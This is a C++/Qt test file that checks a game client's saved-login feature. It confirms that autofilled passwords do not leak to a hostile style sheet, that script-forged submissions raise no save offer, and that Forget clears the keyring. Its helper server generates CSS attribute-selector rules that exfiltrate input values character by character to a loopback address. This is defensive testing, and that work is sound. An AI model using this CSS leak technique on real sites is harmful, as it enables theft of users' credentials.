// Saved logins a player can trust, in the real window against the demo game with a real
// keyring: no style sheet reads a filled-in password, and only a login the player typed and the
// game let in is offered.
#include "login_window_fixture.h"

#include <QByteArray>
#include <QList>
#include <QTcpServer>
#include <QTcpSocket>
#include <vector>

namespace brannoc::app::testing {
namespace {

// A style sheet on loopback whose rules ask for an address for every prefix an input's value
// attribute could start with, as a hostile or intercepted style sheet would; it records every
// address asked for.
class LeakingStyleSheetServer : public QObject {
  public:
    explicit LeakingStyleSheetServer(const QStringList& prefixes) {
        server_.listen(QHostAddress::LocalHost);
        const QString base = QStringLiteral("http://127.0.0.1:%1").arg(server_.serverPort());
        QString css;
        for (const QString& prefix : prefixes) {
            css += QStringLiteral("input[value^=\"%1\"]{background:url(%2/leak?%3)}\n")
                       .arg(prefix, base, QString::fromLatin1(QUrl::toPercentEncoding(prefix)));
        }
        // The sheet is in force: a rule for the page's forms, and one for a static attribute.
        css += QStringLiteral("form{background:url(%1/applied)}\n").arg(base);
        css += QStringLiteral("input[type^=\"pass\"]{background:url(%1/control)}\n").arg(base);
        // Asked for by an element added after the fill: every rule matched before it has asked.
        css += QStringLiteral(".barrier{background:url(%1/barrier)}\n").arg(base);
        css_ = css.toUtf8();
        url_ = base + QStringLiteral("/leak.css");
        QObject::connect(&server_, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket* socket = server_.nextPendingConnection()) {
                Serve(socket);
            }
        });
    }

    QString url() const { return url_; }
    bool Asked(const QByteArray& path) const {
        return std::ranges::any_of(paths_, [&](const QByteArray& p) { return p.startsWith(path); });
    }
    // The addresses asked for by a rule whose prefix starts one of the secrets: those tell
    // the sheet's server a character of it. (Other inputs' values, such as a button's
    // caption, may match rules of their own.)
    std::vector<QByteArray> Leaks(const QStringList& secrets) const {
        std::vector<QByteArray> leaks;
        for (const QByteArray& path : paths_) {
            const QString prefix = QUrl::fromPercentEncoding(path.mid(6));
            if (path.startsWith("/leak?") && std::ranges::any_of(secrets, [&](const QString& s) {
                    return s.startsWith(prefix);
                })) {
                leaks.push_back(path);
            }
        }
        return leaks;
    }
    void Forget() { paths_.clear(); }

  private:
    void Serve(QTcpSocket* socket) {
        QObject::connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
        QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
            const QByteArray request =
                socket->property("request").toByteArray() + socket->readAll();
            socket->setProperty("request", request);
            if (!request.contains("\r\n\r\n")) {
                return;
            }
            const QByteArray path = request.split(' ').value(1);
            paths_.push_back(path);
            const bool sheet = path.startsWith("/leak.css");
            const QByteArray body = sheet ? css_ : QByteArray();
            socket->write(
                "HTTP/1.1 200 OK\r\nContent-Type: " + QByteArray(sheet ? "text/css" : "image/png") +
                "\r\nCache-Control: no-store\r\nContent-Length: " +
                QByteArray::number(body.size()) + "\r\nConnection: close\r\n\r\n" + body);
            socket->disconnectFromHost();
        });
    }

    QTcpServer server_;
    QByteArray css_;
    QString url_;
    std::vector<QByteArray> paths_;
};

// Every printable character, and every prefix of the saved name and password.
QStringList LeakPrefixes(const QStringList& secrets) {
    QStringList prefixes;
    for (char c = 0x21; c < 0x7f; ++c) {
        if (c != '"' && c != '\\') {
            prefixes << QString(QLatin1Char(c));
        }
    }
    for (const QString& secret : secrets) {
        for (qsizetype n = 2; n <= secret.size(); ++n) {
            prefixes << secret.left(n);
        }
    }
    return prefixes;
}

using LoginTrustWindowTest = LoginWindowTest;

// The start page and the game's login page, filled from the keyring with the hostile sheet in
// force: the inputs hold the login as their values, and no address that depends on a character
// of the password (or the name) is ever asked for.
TEST_F(LoginTrustWindowTest, NoStyleSheetReadsAFilledInPassword) {
    SaveGuildLogin();
    const QStringList secrets = {kGuildPassword, QStringLiteral("Dornwick")};
    LeakingStyleSheetServer sheet(LeakPrefixes(secrets));
    // Every page Brannoc writes back links this sheet in place of the game's own.
    window_->session().CssHeader =
        "<HEAD><LINK REL=\"stylesheet\" HREF=\"" + sheet.url().toStdString() + "\"></HEAD>";

    const struct {
        const char* what;
        const char* command;  // or the guild's login page
        QString form;
    } pages[] = {
        {"the start page", "mnuLogin", QStringLiteral("//guild.")},
        {"the game's login page", nullptr, QStringLiteral("/cgi-bin/login.pl")},
    };
    for (const auto& page : pages) {
        SCOPED_TRACE(page.what);
        sheet.Forget();
        if (page.command != nullptr) {
            window_->RunCommand(QString::fromLatin1(page.command));
        } else {
            window_->browser().Navigate(Address("guild", "/cgi-bin/login.pl").toStdString());
        }
        ASSERT_TRUE(WaitUntil([&] {
            return FieldValue(page.form, "password") == kGuildPassword && sheet.Asked("/applied") &&
                   sheet.Asked("/control");
        })) << "filled: "
            << FieldValue(page.form, "password").toStdString();
        EXPECT_EQ(FieldValue(page.form, "mage"), "Dornwick");
        RunScript(Page(), QStringLiteral("document.body.appendChild(document.createElement('div'))"
                                         ".className = 'barrier'"));
        ASSERT_TRUE(WaitUntil([&] { return sheet.Asked("/barrier"); }));
        EXPECT_TRUE(sheet.Leaks(secrets).empty()) << sheet.Leaks(secrets).front().toStdString();
        // No attribute of the page's inputs holds the password either.
        EXPECT_FALSE(RunScript(Page(), QStringLiteral("Array.prototype.some.call("
                                                      "document.querySelectorAll('input'),"
                                                      " (i) => i.getAttribute('value') === %1)")
                                           .arg(JsStringLiteral(kGuildPassword)))
                         .toBool());
    }
}

// A page's script that sends the form itself, with values nobody typed or with a value it set
// after the player's typing, raises no offer, though the game lets the mage in.
TEST_F(LoginTrustWindowTest, AScriptsSubmitRaisesNoOffer) {
    const struct {
        const char* what;
        bool typeFirst;
        const char* script;
    } cases[] = {
        {"a synthetic submit event, then a real sending of script-set values", false,
         "(() => { const f = document.forms[0]; f.elements.mage.value = 'Dornwick';"
         " f.elements.password.value = 'dornwick-demo';"
         " f.dispatchEvent(new Event('submit', {bubbles: true, cancelable: true}));"
         " f.requestSubmit(); })()"},
        {"a value set by a script after the player typed", true,
         "(() => { const f = document.forms[0]; f.elements.password.value = 'dornwick-demo';"
         " f.requestSubmit(); })()"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        const QUrl login(Address("guild", "/cgi-bin/login.pl"));
        int mark = Mark();
        window_->browser().Navigate(login.toString().toStdString());
        ASSERT_TRUE(WaitForEvent(mark, true, login));
        ASSERT_TRUE(WaitForLoginChannel());
        if (c.typeFirst) {
            TypeInto(QStringLiteral("input[name=mage]"), QStringLiteral("Dornwick"));
            TypeInto(QStringLiteral("input[name=password]"), QStringLiteral("typed-other"));
        }
        bool sent = false;
        const QMetaObject::Connection watch = QObject::connect(
            window_.get(), &MainWindow::loginSentChecked, [&sent](bool) { sent = true; });
        mark = Mark();
        RunScript(Page(), QString::fromLatin1(c.script));
        EXPECT_TRUE(WaitForEvent(mark, true, QUrl(Address("guild", "/cgi-bin/mainmenu.cgi"))))
            << EventsText();
        QObject::disconnect(watch);
        EXPECT_FALSE(sent);
        EXPECT_FALSE(window_->loginBar().isVisible());
        EXPECT_EQ(window_->session().sentLogin, nullptr);
    }
    EXPECT_EQ(KeyringPassword("GuildPass"), std::nullopt);
}

// The question is plain text: markup in a name is shown as written; a long name is cut short
// and the question still ends with its server.
TEST_F(LoginTrustWindowTest, TheBarShowsANameAsPlainTextAndCutsALongOneShort) {
    LoginBar& bar = window_->loginBar();
    auto* label = bar.findChild<QLabel*>(QStringLiteral("lblRememberLogin"));
    const std::string markup = "<b>Dorn</b><!--";
    bar.Ask("Remember the login of " + markup + " for the Guild Server?", markup);
    EXPECT_TRUE(bar.isVisible());
    EXPECT_EQ(label->textFormat(), Qt::PlainText);
    EXPECT_EQ(label->text().toStdString(),
              "Remember the login of " + markup + " for the Guild Server?");

    const std::string longName(300, 'W');
    bar.Ask("Remember the login of " + longName + " for the Guild Server?", longName);
    const QString shown = label->text();
    EXPECT_LT(shown.size(), 200);
    EXPECT_TRUE(shown.startsWith(QStringLiteral("Remember the login of WWW")));
    EXPECT_TRUE(shown.endsWith(QStringLiteral("\u2026 for the Guild Server?")))
        << shown.toStdString();
}

// A mistyped password: the game shows its login page again, and nothing is offered or kept.
TEST_F(LoginTrustWindowTest, AWrongPasswordRaisesNoOffer) {
    const QUrl login(Address("guild", "/cgi-bin/login.pl"));
    const int mark = Mark();
    window_->browser().Navigate(login.toString().toStdString());
    ASSERT_TRUE(WaitForEvent(mark, true, login));
    // Typed and sent by the player, so it waited for the game's answer, which refused it.
    EXPECT_TRUE(TypeAndSend(QStringLiteral("form"), QStringLiteral("Dornwick"),
                            QStringLiteral("dornwick-typo"), "/cgi-bin/login.pl"));
    EXPECT_FALSE(window_->loginBar().isVisible());
    EXPECT_EQ(window_->session().sentLogin, nullptr);
    EXPECT_EQ(window_->session().pendingLoginOffer, nullptr);
    EXPECT_EQ(KeyringPassword("GuildPass"), std::nullopt);
}

// From Brannoc's own start page, where the window opens: typed, let in, offered; Remember saves
// it in the keyring and says so; Forget then leaves no item of it in the keyring.
TEST_F(LoginTrustWindowTest, AStartPageLoginIsOfferedAndRememberThenForgetLeavesNoItem) {
    const QString guildForm = QStringLiteral("form[action*=\"//guild.\"]");
    ASSERT_TRUE(TypeAndSend(guildForm, QStringLiteral("Dornwick"), kGuildPassword));
    LoginBar& bar = window_->loginBar();
    ASSERT_TRUE(bar.isVisible());
    EXPECT_EQ(bar.findChild<QLabel*>(QStringLiteral("lblRememberLogin"))->text(),
              "Remember the login of Dornwick for the Guild Server?");

    auto* status = window_->findChild<QLabel*>(QStringLiteral("lblStatus"));
    BarButton("cmdRememberLogin")->click();
    EXPECT_EQ(KeyringPassword("GuildPass"), kGuildPassword.toStdString());
    EXPECT_EQ(status->text(),
              "Login of Dornwick for the Guild Server saved in the desktop's keyring");

    Item("mnuForgetGuild")->trigger();
    EXPECT_EQ(status->text(),
              "Login of Dornwick for the Guild Server forgotten and removed from the desktop's "
              "keyring");
    // Searched for as any keyring tool would: no item of Brannoc's schema is left.
    GError* error = nullptr;
    GList* items = secret_password_search_sync(&SavedLoginSchema(), SECRET_SEARCH_ALL, nullptr,
                                               &error, "application", "Quorvel", nullptr);
    ASSERT_EQ(error, nullptr) << error->message;
    EXPECT_EQ(g_list_length(items), 0u);
    g_list_free_full(items, g_object_unref);
}

}  // namespace
}  // namespace brannoc::app::testing
